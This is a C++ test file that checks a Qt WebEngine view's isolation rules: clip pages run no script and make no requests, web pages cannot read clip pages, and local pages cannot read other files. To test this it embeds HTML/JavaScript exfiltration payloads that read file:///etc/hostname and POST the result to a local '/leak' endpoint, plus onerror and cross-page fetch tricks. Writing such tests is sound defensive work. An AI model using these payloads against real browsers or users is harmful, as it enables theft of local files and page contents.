// The web view module on the real Qt WebEngine, loaded as the program loads
// it, against a real web server on 127.0.0.1: what a clip shown as a page
// may and may not do.
#include <gtest/gtest.h>
#include <unistd.h>

#include <QDir>
#include <QFile>
#include <QTest>
#include <QWebEnginePage>
#include <QWebEngineUrlScheme>
#include <QWebEngineView>
#include <QWidget>
#include <memory>
#include <string>

#include "platform/web_view_module.h"
#include "support/local_http_server.h"
#include "support/temp_folder.h"

namespace scrapwell {
namespace {

constexpr int kLoadTimeoutMs = 30000;
// Time for a script that did run to reach the server.
constexpr int kSettleMs = 1000;

WebViewModule& Module() {
  static WebViewModule module(SCRAPWELL_WEB_MODULE);
  return module;
}

class WebEngineViewTest : public TempFolderTest {
 protected:
  static void SetUpTestSuite() {
    // Chromium refuses to run its sandbox as root; only this test's own
    // environment says so, never the program.
    if (geteuid() == 0) qputenv("QTWEBENGINE_DISABLE_SANDBOX", "1");
  }

  void SetUp() override {
    server_ = std::make_unique<LocalHttpServer>(folder());
    ASSERT_TRUE(server_->Start()) << "no web server";
    WebViewEvents events;
    events.navigate_complete = [this](const QUrl& url, bool ok) {
      ++loads_;
      last_ok_ = ok;
    };
    QString error;
    view_ = Module().Create(&host_, events, &error);
    ASSERT_NE(view_, nullptr) << error.toStdString();
  }

  void TearDown() override { view_.reset(); }

  QWebEnginePage& page() { return *qobject_cast<QWebEngineView*>(view_->widget())->page(); }

  // Runs `step` and waits for the load it starts; false when that fails or
  // does not finish in time.
  template <typename Step>
  bool Load(Step step) {
    const int before = loads_;
    step();
    return QTest::qWaitFor([&] { return loads_ > before; }, kLoadTimeoutMs) && last_ok_;
  }

  QString PlainText() {
    QString text;
    bool done = false;
    page().toPlainText([&](const QString& result) {
      text = result;
      done = true;
    });
    return QTest::qWaitFor([&] { return done; }, kLoadTimeoutMs) ? text : QString();
  }

  // A script that reads a local file and sends it to the server; should the
  // read fail, it says so to the server. Either way it leaves its outcome in
  // the page's title.
  QString Exfiltration() const {
    return QString(
               "<script>fetch('file:///etc/hostname').then(r => r.text()).then(t => {"
               "document.title = 'read'; fetch('%1', {method: 'POST', body: t}); })"
               ".catch(() => { document.title = 'read failed'; fetch('%2'); });</script>")
        .arg(server_->Url("/leak"), server_->Url("/read-failed"));
  }
  // The paths the server was asked for, once any script had time to ask.
  std::string Requests() {
    QTest::qWait(kSettleMs);
    return server_->RequestedPaths().join(' ').toStdString();
  }

  QWidget host_;
  std::unique_ptr<LocalHttpServer> server_;
  std::unique_ptr<WebView> view_;
  int loads_ = 0;
  bool last_ok_ = false;
};

TEST_F(WebEngineViewTest, ClipPageRendersItsHtmlButRunsNoScriptAndReachesNothing) {
  // Pictures from the web are shown; nothing else of the clip reaches out.
  const QString html =
      "<b>HTML</b>" + Exfiltration() +
      QString(
          "<img src=\"file:///etc/hostname\" onerror=\"fetch('%1')\">"
          "<iframe src=\"%2\"></iframe><img src=\"%3\">")
          .arg(server_->Url("/onerror"), server_->Url("/frame"), server_->Url("/picture.png"));
  ASSERT_TRUE(Load([&] { view_->ShowHtml(html); }));

  EXPECT_EQ(view_->Location().scheme(), kClipPageScheme);
  // Registered while the program already ran: too late, and Qt WebEngine
  // would have ignored it and treated clip pages as of an unknown kind.
  EXPECT_EQ(QWebEngineUrlScheme::schemeByName(kClipPageScheme).flags(),
            QWebEngineUrlScheme::NoAccessAllowed);
  EXPECT_TRUE(PlainText().startsWith("HTML"));
  EXPECT_EQ(Requests(), "/picture.png");
}

// The same script on a web page does run: the server would have heard from a
// clip page's script had it run.
TEST_F(WebEngineViewTest, WebPagesRunScripts) {
  WriteFile(PathOf("page.html"), Exfiltration().toUtf8());
  ASSERT_TRUE(Load([&] { view_->Navigate(QUrl(server_->Url("/page.html"))); }));

  EXPECT_EQ(Requests(), "/page.html /read-failed");
  EXPECT_EQ(page().title(), "read failed");
}

// Script is switched on for a web page and off again for the clip page the
// user goes back to.
TEST_F(WebEngineViewTest, ClipPageReachedByBackRunsNoScript) {
  WriteFile(PathOf("page.html"), "<p>a web page</p>");
  ASSERT_TRUE(Load([&] { view_->ShowHtml("<b>HTML</b>" + Exfiltration()); }));
  ASSERT_TRUE(Load([&] { view_->Navigate(QUrl(server_->Url("/page.html"))); }));
  ASSERT_TRUE(Load([&] { view_->GoBack(); }));

  EXPECT_EQ(view_->Location().scheme(), kClipPageScheme);
  EXPECT_EQ(Requests(), "/page.html");
}

// A web page can neither read a clip page nor open one.
TEST_F(WebEngineViewTest, WebPagesCannotReachClipPages) {
  ASSERT_TRUE(Load([&] { view_->ShowHtml("<p>secret clip</p>"); }));
  const QString clip_page = view_->Location().toString();
  WriteFile(PathOf("page.html"),
            QString("<script>fetch('%1').then(r => r.text()).then(t => fetch('/read?' + t))"
                    ".catch(() => fetch('/refused'));"
                    "setTimeout(() => { location.href = '%1'; }, 300);</script>")
                .arg(clip_page)
                .toUtf8());
  ASSERT_TRUE(Load([&] { view_->Navigate(QUrl(server_->Url("/page.html"))); }));

  EXPECT_EQ(Requests(), "/page.html /refused");
  EXPECT_EQ(view_->Location(), QUrl(server_->Url("/page.html")));
}

// A local page (the welcome page, one the user opens) runs its script but
// reads no other file, and reaches no server.
TEST_F(WebEngineViewTest, LocalPagesReadNoOtherFileAndReachNoServer) {
  WriteFile(PathOf("local.html"), Exfiltration().toUtf8());
  ASSERT_TRUE(Load([&] { view_->Navigate(QUrl::fromLocalFile(PathOf("local.html"))); }));

  EXPECT_EQ(Requests(), "");
  EXPECT_EQ(page().title(), "read failed");
}

}  // namespace
}  // namespace scrapwell
